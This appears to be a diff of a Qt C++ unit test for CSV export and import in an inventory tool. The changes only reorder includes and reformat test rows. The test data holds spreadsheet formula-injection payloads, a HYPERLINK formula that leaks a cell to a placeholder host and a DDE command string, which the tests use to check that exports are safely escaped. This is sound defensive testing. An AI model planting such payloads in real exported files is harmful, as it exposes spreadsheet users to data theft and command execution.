@@ -1,8 +1,8 @@
-#include "support/test_main.h"
 #include "csv/csv_export.h"
 #include "csv/csv_import.h"
 #include "csv/csv_reader.h"
 #include "support/inventory_notation.h"
+#include "support/test_main.h"
 
 #include <QTest>
 
@@ -78,8 +78,8 @@ void CsvRoundTripTest::exportReadsBackIntoTheSameDatabase_data()
     QTest::newRow("empty rooms among full ones") << Rooms{{{"1", "Пустой", "", ""}, {}},
                                                           {{"2", "Полный", "", ""}, {{"10", "Стул", "", ""}}},
                                                           {{"3", "Ещё пустой", "описание", "кто-то"}, {}}};
-    QTest::newRow("empty descriptions and persons")
-        << Rooms{{{"3", "Пустой", "", ""}, {}}, {{"4", "Склад", "", ""}, {{"11", "Шкаф", "", ""}, {"12", "Полка", "", "Я"}}}};
+    QTest::newRow("empty descriptions and persons") << Rooms{
+        {{"3", "Пустой", "", ""}, {}}, {{"4", "Склад", "", ""}, {{"11", "Шкаф", "", ""}, {"12", "Полка", "", "Я"}}}};
     QTest::newRow("formula characters") << Rooms{
         {{"=1+1", "+7", "-", "@SUM(A1)"},
          {{"-5", "=HYPERLINK(\"http://x/?leak=\"&A1;\"click\")", "\tx", "\rx"}, {"'=x", "''+", "'plain", "'"}}}};
@@ -122,9 +122,8 @@ void CsvRoundTripTest::fieldsAreQuotedWhereSpreadsheetsNeedIt_data()
     QTest::newRow("trailing blank") << QByteArray("a ") << QByteArray("\"a \"");
     QTest::newRow("trailing tab") << QByteArray("a\t") << QByteArray("\"a\t\"");
     QTest::newRow("formula") << QByteArray("=1+1") << QByteArray("'=1+1");
-    QTest::newRow("link leaking a cell")
-        << QByteArray("=HYPERLINK(\"http://x/?leak=\"&A1;\"click\")")
-        << QByteArray("\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A1;\"\"click\"\")\"");
+    QTest::newRow("link leaking a cell") << QByteArray("=HYPERLINK(\"http://x/?leak=\"&A1;\"click\")")
+                                         << QByteArray("\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A1;\"\"click\"\")\"");
     QTest::newRow("DDE") << QByteArray("=cmd|' /C calc'!A0") << QByteArray("'=cmd|' /C calc'!A0");
     QTest::newRow("plus") << QByteArray("+1") << QByteArray("'+1");
     QTest::newRow("minus") << QByteArray("-1") << QByteArray("'-1");
